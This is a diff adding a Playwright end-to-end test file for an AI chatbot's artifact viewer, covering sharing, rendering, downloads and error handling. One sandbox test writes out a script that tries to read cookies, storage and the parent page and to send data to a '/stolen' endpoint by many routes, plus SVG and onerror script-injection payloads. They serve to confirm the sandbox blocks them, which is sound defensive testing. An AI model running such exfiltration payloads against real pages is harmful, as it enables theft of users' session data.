@@ -1,0 +1,239 @@
+import { statSync } from 'node:fs'
+import type { Page } from '@playwright/test'
+import { expect, test } from './fixtures'
+
+const API = '/ai-chatbot/v2/api'
+
+const cards = (page: Page) => page.getByTestId('artifact-card')
+const card = (page: Page, title: string) => cards(page).filter({ hasText: title }).first()
+/** What runs in the frame that is in front. */
+const inside = (page: Page) => page.frameLocator('iframe[sandbox]:visible').last()
+const find = (page: Page, text: string) => page.getByPlaceholder('Search artifacts').fill(text)
+
+async function choose(page: Page, action: string) {
+  await page.getByTestId('artifact-more').click()
+  await page.getByTestId('artifact-menu').getByText(action).click()
+}
+
+/** Opens an artifact that the back end does not know. */
+async function openMade(page: Page, content: string, artifactType = 'text/html', variant = 'page') {
+  await page.route('**/artifacts/made/content', (route) =>
+    route.fulfill({ json: { data: { content, artifactType, variant, thumbnailUrl: 'none' } } }),
+  )
+  await page.goto('/artifact-viewer?artifactId=made&artifactType=x&title=Made')
+}
+
+test('an artifact is found, played with, shared with two colleagues and deleted', async ({
+  page,
+  backend,
+  openApp,
+}) => {
+  await openApp(page, '/artifacts', 'james.okoro')
+  await page.getByText('React file').click()
+  await find(page, ' OVERTIME ')
+  await card(page, 'Overtime pay').click()
+  await inside(page).getByLabel('Hours').fill('10')
+  await expect(inside(page).getByText('225.00')).toBeVisible()
+
+  await choose(page, 'Share artifact')
+  const start = page.getByText('Share and copy link')
+  await expect(start.or(page.getByText('Stop sharing'))).toBeVisible()
+  if (await start.isVisible()) await start.click()
+  await page.getByText('Specific people').click()
+  await page.getByTestId('artifact-grantees').click()
+  const search = page.getByPlaceholder('Search by name or domain account')
+  for (const name of ['Mai Tr', 'Linh Ng']) {
+    await search.fill(name)
+    await page.getByTestId('suggestion').first().click()
+  }
+  await expect(page.getByTestId('grantee')).toHaveCount(2)
+  await page.getByText('Apply').click()
+  await expect(page.getByTestId('artifact-grantees')).toHaveText('2 people selected')
+  await page.getByTestId('artifact-version').click()
+  await page.getByRole('menuitem', { name: /^Version 1 — / }).click()
+  await expect(page.getByTestId('artifact-version')).toContainText('Version 1 — ')
+
+  const address = await page.getByText(/^https:.*\/ai-agents\/artifacts\//).innerText()
+  const shared = `/artifact-viewer?artifactPath=${encodeURIComponent(address.split('/artifacts/')[1] ?? '')}`
+  await openApp(page, shared, 'mai.tran')
+  await expect(inside(page).getByText('Overtime pay')).toBeVisible()
+  await openApp(page, shared, 'napat.srisuk')
+  await expect(page.getByText("Couldn't open this artifact")).toBeVisible()
+
+  await openApp(page, '/artifacts', 'james.okoro')
+  await find(page, 'overtime')
+  await card(page, 'Overtime pay').click()
+  await choose(page, 'Delete')
+  await backend.fault({ path: `${API}/artifacts/*`, method: 'DELETE', kind: 500, times: 1 })
+  await page.getByTestId('alert-modal').getByText('Delete', { exact: true }).click()
+  await expect(page.getByText('Failed to delete artifact')).toBeVisible()
+  await choose(page, 'Delete')
+  await page.getByTestId('alert-modal').getByText('Delete', { exact: true }).click()
+  await expect(page.getByText('Artifact deleted successfully')).toBeVisible()
+  await expect(page.getByText('No artifacts found')).toBeVisible()
+})
+
+test('a new artifact begins in the chat and stands in the answer at its own height', async ({
+  page,
+  backend,
+  openApp,
+}) => {
+  await backend.control('settings', { remoteSettings: { assistant_pace: '0' } })
+  await openApp(page, '/ai-agents/chat')
+  await page.getByRole('button', { name: 'More' }).click()
+  await page.getByRole('menuitem', { name: 'Artifacts' }).click()
+  await page.getByText('Create artifact').click()
+  await page.getByText('Chart', { exact: true }).click()
+  await expect(page.getByRole('textbox').last()).toHaveValue(/^Draw a bar chart/)
+  await page.getByTestId('send-question').click()
+
+  const panel = page.getByTestId('artifact-panel')
+  await expect(inside(page).getByText('Revenue by quarter')).toBeVisible()
+  await expect(async () => {
+    const needed = await inside(page)
+      .locator('html')
+      .evaluate((root) => root.scrollHeight)
+    expect((await panel.boundingBox())?.height).toBe(needed)
+    expect(needed).toBeGreaterThan(300)
+  }).toPass()
+
+  await page.getByText('Building it').click()
+  await page.getByText('preview', { exact: true }).click()
+  await expect(page.getByText('$ preview revenue --width 375')).toBeVisible()
+  await expect(page.getByTestId('process-step').last()).toHaveText('Completed')
+})
+
+test('a link in an answer opens outside, and the artifact stays', async ({
+  page,
+  backend,
+  openApp,
+  context,
+}) => {
+  await backend.control('settings', { remoteSettings: { assistant_pace: '0' } })
+  const artifact = {
+    identifier: 'a',
+    artifactType: 'text/html',
+    variant: 'page',
+    content:
+      '<body style="margin:0;min-height:100vh;padding:9px"><a href="https://example.com/x">Read on</a><script>setTimeout(() => { const a = document.querySelector("a"); a.click(); parent.postMessage({ link: a.href }, "*"); a.title = "tried" }, 100)</script>',
+    done: true,
+  }
+  await page.route('**/messages/v2/ask', (route) =>
+    route.fulfill({
+      contentType: 'text/event-stream',
+      body: [
+        { type: 'conversation', id: 'c1', name: 'A' },
+        { type: 'artifact', artifact },
+        { messageId: 'm1' },
+      ]
+        .map((event) => `data: ${JSON.stringify(event)}\n\n`)
+        .join(''),
+    }),
+  )
+  await context.route('https://example.com/**', (route) => route.fulfill({ body: 'Outside' }))
+  await openApp(page, '/ai-agents/chat')
+  await page.getByRole('textbox').last().fill('Show me')
+  await page.getByTestId('send-question').click()
+  const link = inside(page).getByText('Read on')
+  await expect(link).toHaveAttribute('title', 'tried')
+  const opened = page.waitForEvent('popup')
+  await link.click()
+  expect((await opened).url()).toBe('https://example.com/x')
+  await expect(link).toBeVisible()
+  expect(context.pages()).toHaveLength(2) // a press that the page made up opens nothing
+  // A page that is always a little higher than its frame does not push it further and further.
+  expect((await page.getByTestId('artifact-panel').boundingBox())?.height).toBeLessThan(300)
+})
+
+test('an artifact reaches neither the session nor the network', async ({ page, backend, openApp }) => {
+  await openApp(page, '/artifacts')
+  const ways = {
+    storage: 'localStorage.length',
+    database: 'indexedDB.open("x")',
+    cookies: 'document.cookie',
+    app: 'parent.document.title',
+    top: 'top.location.href',
+    request: 'await fetch(there)',
+    older:
+      'await new Promise((ok, no) => { const r = new XMLHttpRequest(); r.onload = ok; r.onerror = no; r.open("GET", there); r.send() })',
+    socket:
+      'await new Promise((ok, no) => { const s = new WebSocket(there.replace("http", "ws")); s.onopen = ok; s.onerror = no })',
+    script:
+      'await new Promise((ok, no) => document.head.append(Object.assign(document.createElement("script"), { src: there, onload: ok, onerror: no })))',
+    picture:
+      'await new Promise((ok, no) => Object.assign(new Image(), { onload: ok, onerror: no }).src = there)',
+    worker: 'new Worker(there)',
+    window: 'if (!open(there)) throw 0',
+  }
+  const attempts = Object.entries(ways)
+    .map(([name, way]) => `try { ${way}; done.push("${name}") } catch {}`)
+    .join('\n')
+  const attack = `const there = "${backend.url}/stolen"; const done = []; (async () => {
+    ${attempts}
+    navigator.sendBeacon?.(there)
+    document.body.append("Reached: " + (done.join() || "nothing"))
+  })()`
+  await openMade(page, `<p>Hello</p><script>${attack}</script>`)
+  await expect(inside(page).getByText('Reached:')).toHaveText(/Reached: nothing/)
+
+  // Drawings run no script at all, wherever it stands.
+  const drawing = `<svg viewBox="0 0 9 9" onload="this.textContent = 'ran'"><text>safe</text><script>document.body.textContent = 'ran'</script></svg><img src="x" onerror="document.body.textContent = 'ran'">`
+  await openMade(page, drawing, 'image/svg+xml')
+  await expect(inside(page).locator('svg text')).toHaveText('safe')
+
+  // The page that the frames begin with has no origin, wherever it is opened.
+  await page.goto('/document-frame.html')
+  expect(await page.evaluate(() => self.origin)).toBe('null')
+  expect(await backend.requests('/stolen')).toEqual([])
+})
+
+test('an artifact is saved as it is and as a picture; its list gets one too', async ({ page, openApp }) => {
+  await openApp(page, '/artifacts', 'james.okoro')
+  const picture = page.waitForRequest((request) => request.url().endsWith('/thumbnail'))
+  await find(page, 'leave request')
+  await card(page, 'Leave request').click()
+  await picture
+
+  for (const [format, name, least] of [
+    ['SVG', 'Leave-request.svg', 1000],
+    ['PNG', 'Leave-request.png', 5000],
+  ] as const) {
+    const saved = page.waitForEvent('download')
+    await choose(page, `Download as ${format}`)
+    const file = await saved
+    expect(file.suggestedFilename()).toBe(name)
+    expect(statSync(await file.path()).size).toBeGreaterThan(least)
+  }
+  await openMade(page, '<p>No canvas</p>', 'text/html', 'chart')
+  await choose(page, 'Download as PNG')
+  await expect(page.getByText('Download failed')).toBeVisible()
+})
+
+test('what fails says so in its own place', async ({ page, backend, openApp, context }) => {
+  await backend.fault({ path: `${API}/artifacts`, kind: 500, times: 1 })
+  await openApp(page, '/artifacts', 'james.okoro')
+  await expect(page.getByText('No artifacts yet')).toBeVisible()
+  await page.reload()
+  await cards(page).first().waitFor()
+
+  await openMade(page, 'import "weather"; export default () => null', 'application/vnd.artifact.react')
+  await expect(inside(page).getByText('Render error: Module not available in sandbox: weather')).toBeVisible()
+  await openMade(
+    page,
+    'export default () => { throw new Error("Too hot") }',
+    'application/vnd.artifact.react',
+  )
+  await expect(inside(page).getByText('Render error: Too hot')).toBeVisible()
+  await openMade(page, '', 'application/pdf')
+  await expect(page.getByText('Unsupported artifact type: application/pdf')).toBeVisible()
+
+  await openApp(page, '/artifacts', 'james.okoro')
+  await cards(page).first().click()
+  await page.getByTestId('artifact-viewer').waitFor()
+  await page.getByRole('button', { name: 'Go back' }).last().click()
+  await expect(page.getByTestId('artifact-viewer')).toHaveCount(0)
+  await context.setOffline(true)
+  await cards(page).first().click()
+  await expect(page.getByText("Couldn't open this artifact")).toBeVisible()
+  await expect(page.getByTestId('artifact-more')).toBeDisabled()
+})
